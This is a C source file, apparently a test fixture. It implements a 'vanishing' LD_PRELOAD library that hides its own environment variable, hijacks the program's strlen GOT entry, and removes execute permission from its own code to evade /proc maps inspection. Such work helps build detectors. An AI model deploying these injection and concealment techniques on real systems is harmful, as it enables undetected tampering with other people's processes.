/*
 * The attacker's library of the vanishing preload attack: loaded into a
 * program through LD_PRELOAD, it renames that variable in the process's
 * environment block, points the program's GOT slot of strlen (where it has
 * one) at puts, so that the program itself prints what it measures, and
 * ends with a tail jump into mprotect that takes the execute permission
 * from its own code. /proc/<pid>/maps then shows none of the library's
 * pages executable, while its change to the program stays.
 *
 * Nothing of the library may run after that jump: it is linked without the
 * start files (no destructors of theirs run at the program's end) and
 * without the sanitizers' instrumentation (whose own destructors would).
 */

#define _GNU_SOURCE
#include <elf.h>
#include <link.h>
#include <stdint.h>
#include <stdio.h>
#include <string.h>
#include <sys/mman.h>
#include <unistd.h>

extern char** environ;

/* Read by the jump below: the library's code, page aligned, and mprotect. */
__attribute__((visibility("hidden"), used)) uintptr_t g_spyText;
__attribute__((visibility("hidden"), used)) size_t g_spyTextSize;
__attribute__((visibility("hidden"), used)) int (*g_spyMprotect)(void*, size_t, int);

static uintptr_t Page(uintptr_t address, int up) {
    uintptr_t const size = (uintptr_t)sysconf(_SC_PAGESIZE);
    return up ? (address + size - 1) & ~(size - 1) : address & ~(size - 1);
}

/* A pointer of the dynamic section: absolute once the loader relocated it. */
static uintptr_t Absolute(struct dl_phdr_info const* info, ElfW(Addr) pointer) {
    return pointer < info->dlpi_addr ? info->dlpi_addr + pointer : pointer;
}

/* The program's slot of strlen, among its relocations `table` of `size`
 * bytes, pointed at puts. */
static int PatchSlot(struct dl_phdr_info const* info, ElfW(Rela) const* table, size_t size,
                     ElfW(Sym) const* symbols, char const* names) {
    for (size_t i = 0; table != NULL && i < size / sizeof *table; ++i) {
        ElfW(Sym) const* symbol = &symbols[ELF64_R_SYM(table[i].r_info)];
        if (strcmp(names + symbol->st_name, "strlen") != 0)
            continue;
        void** const slot = (void**)(info->dlpi_addr + table[i].r_offset);
        uintptr_t const page = Page((uintptr_t)slot, 0);
        mprotect((void*)page, (size_t)sysconf(_SC_PAGESIZE), PROT_READ | PROT_WRITE);
        *slot = (void*)puts;
        return 1;
    }
    return 0;
}

static int Visit(struct dl_phdr_info* info, size_t size, void* patched) {
    (void)size;
    uintptr_t const own = (uintptr_t)&Visit;
    for (int i = 0; i < info->dlpi_phnum; ++i) {
        ElfW(Phdr) const* segment = &info->dlpi_phdr[i];
        uintptr_t const start = info->dlpi_addr + segment->p_vaddr;
        if (segment->p_type == PT_LOAD && (segment->p_flags & PF_X) != 0 && own >= start &&
            own < start + segment->p_memsz) {
            g_spyText = Page(start, 0);
            g_spyTextSize = Page(start + segment->p_memsz, 1) - g_spyText;
        }
        /* The program is the first object the loader lists. */
        if (segment->p_type != PT_DYNAMIC || info->dlpi_name[0] != '\0' || *(int*)patched >= 0)
            continue;
        ElfW(Rela) const *plt = NULL, *data = NULL;
        size_t pltSize = 0, dataSize = 0;
        ElfW(Sym) const* symbols = NULL;
        char const* names = NULL;
        for (ElfW(Dyn) const* entry = (ElfW(Dyn) const*)start; entry->d_tag != DT_NULL; ++entry) {
            if (entry->d_tag == DT_JMPREL)
                plt = (ElfW(Rela) const*)Absolute(info, entry->d_un.d_ptr);
            else if (entry->d_tag == DT_PLTRELSZ)
                pltSize = entry->d_un.d_val;
            else if (entry->d_tag == DT_RELA)
                data = (ElfW(Rela) const*)Absolute(info, entry->d_un.d_ptr);
            else if (entry->d_tag == DT_RELASZ)
                dataSize = entry->d_un.d_val;
            else if (entry->d_tag == DT_SYMTAB)
                symbols = (ElfW(Sym) const*)Absolute(info, entry->d_un.d_ptr);
            else if (entry->d_tag == DT_STRTAB)
                names = (char const*)Absolute(info, entry->d_un.d_ptr);
        }
        *(int*)patched = symbols != NULL && names != NULL &&
                         (PatchSlot(info, plt, pltSize, symbols, names) ||
                          PatchSlot(info, data, dataSize, symbols, names));
    }
    return 0;
}

__attribute__((visibility("hidden"), used)) void SpyVanishPrepare(void) {
    for (char** entry = environ; *entry != NULL; ++entry)
        if (strncmp(*entry, "LD_PRELOAD=", 11) == 0)
            (*entry)[0] = 'X';
    int patched = -1;
    dl_iterate_phdr(Visit, &patched);
    g_spyMprotect = mprotect;
    fprintf(stderr, "spy: hidden in process %d, %s, its code made unexecutable\n", (int)getpid(),
            patched > 0 ? "strlen of the program now puts" : "no strlen slot in the program");
}

#if defined(__x86_64__)
/* The constructor: prepares, then jumps into mprotect with this library's
 * code as its range, so that mprotect returns straight to the loader. */
__asm__(
    ".text\n"
    ".type SpyVanish, @function\n"
    "SpyVanish:\n"
    "    endbr64\n"
    "    sub $8, %rsp\n"
    "    call SpyVanishPrepare\n"
    "    add $8, %rsp\n"
    "    mov g_spyText(%rip), %rdi\n"
    "    mov g_spyTextSize(%rip), %rsi\n"
    "    mov $1, %edx\n"
    "    jmp *g_spyMprotect(%rip)\n"
    ".size SpyVanish, .-SpyVanish\n");
__attribute__((visibility("hidden"))) void SpyVanish(void);
__attribute__((section(".init_array"), used)) static void (*const s_spyVanish)(void) = SpyVanish;
#else
#error "the vanishing library's jump is written for x86-64"
#endif
